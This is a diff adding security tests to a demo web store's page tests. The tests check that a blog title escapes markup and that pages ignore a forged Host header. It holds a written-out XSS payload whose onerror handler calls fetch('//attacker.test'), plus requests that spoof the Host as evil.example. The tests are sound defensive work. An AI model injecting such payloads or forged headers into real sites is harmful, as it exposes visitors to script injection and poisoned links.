@@ -5,6 +5,8 @@ import { startDemoStore, type DemoStore } from '../../start_demo_store';
 import { storeForTests } from '../../../test_support/store_client';
 import { allImageFiles } from '../media_routes';
 import { featureClipPath } from '../video_routes';
+import { blogEntries } from '../../../seed/blog/blog_posts';
+import { request as httpRequest } from 'node:http';
 
 const { store } = storeForTests({ resetEachTest: false });
 
@@ -139,6 +141,58 @@ describe('pages', () => {
     const links = [...html.matchAll(/href="([^"]+\/blog\/[^"]+\/)"/g)].map((match) => match[1]);
     expect(links).toHaveLength(25);
     expect((await fetch(links[0])).status).toBe(200);
+  });
+});
+
+describe('what the pages write', () => {
+  const hostile = '<img src=x onerror="fetch(\'//attacker.test\')">Sale';
+  const post = () => blogEntries.find((entry) => entry.kind === 'post' && entry.lang === 'en')!;
+  let title = '';
+  beforeAll(() => {
+    title = post().title;
+    post().title = `${hostile} &#8211; now`;
+  });
+  afterAll(() => {
+    post().title = title;
+  });
+
+  /** A GET with a Host header of the caller's choice, as a forged request sends it. */
+  const withHost = (address: string, host: string) =>
+    new Promise<{ status: number; location?: string; body: string }>((resolve, reject) => {
+      const call = httpRequest(address, { headers: { host } }, (answer) => {
+        let body = '';
+        answer.on('data', (chunk: Buffer) => (body += chunk.toString('utf8')));
+        answer.on('end', () => resolve({ status: answer.statusCode ?? 0, location: answer.headers.location, body }));
+      });
+      call.on('error', reject);
+      call.end();
+    });
+
+  test.each([
+    ['the post page', () => `/blog/${post().slug}/`],
+    ['the blog page', () => '/en/blog'],
+  ])("%s writes a post's title as text: its markup shows, never runs", async (_name, address) => {
+    const html = (await fetchBytes(store.url + address())).body.toString('utf8');
+    expect(html).not.toContain('<img src=x');
+    expect(html).toContain('&#60;img src=x onerror=&#34;fetch(&#39;//attacker.test&#39;)&#34;&#62;Sale – now');
+  });
+
+  test.each([
+    ['the blog page', () => '/en/blog'],
+    ['a category page', () => '/en/kettles.html'],
+    ['a product page', () => `/en/${store.runtime.state.products.find((candidate) => candidate.visibility === 4)!.urlKey}`],
+  ])("%s links to the store's own address, whatever Host the request names", async (_name, address) => {
+    const page = await withHost(store.url + address(), 'evil.example');
+    expect(page.status).toBe(200);
+    expect(page.body).not.toContain('evil.example');
+    expect(page.body).toContain(store.url);
+  });
+
+  test('the API names pictures at the store, whatever Host the request names', async () => {
+    const answer = await withHost(`${store.url}/wp-json/wp/v2/posts?per_page=1&_embed`, 'evil.example');
+    expect(answer.status).toBe(200);
+    expect(answer.body).not.toContain('evil.example');
+    expect(answer.body).toContain(store.url);
   });
 });
 
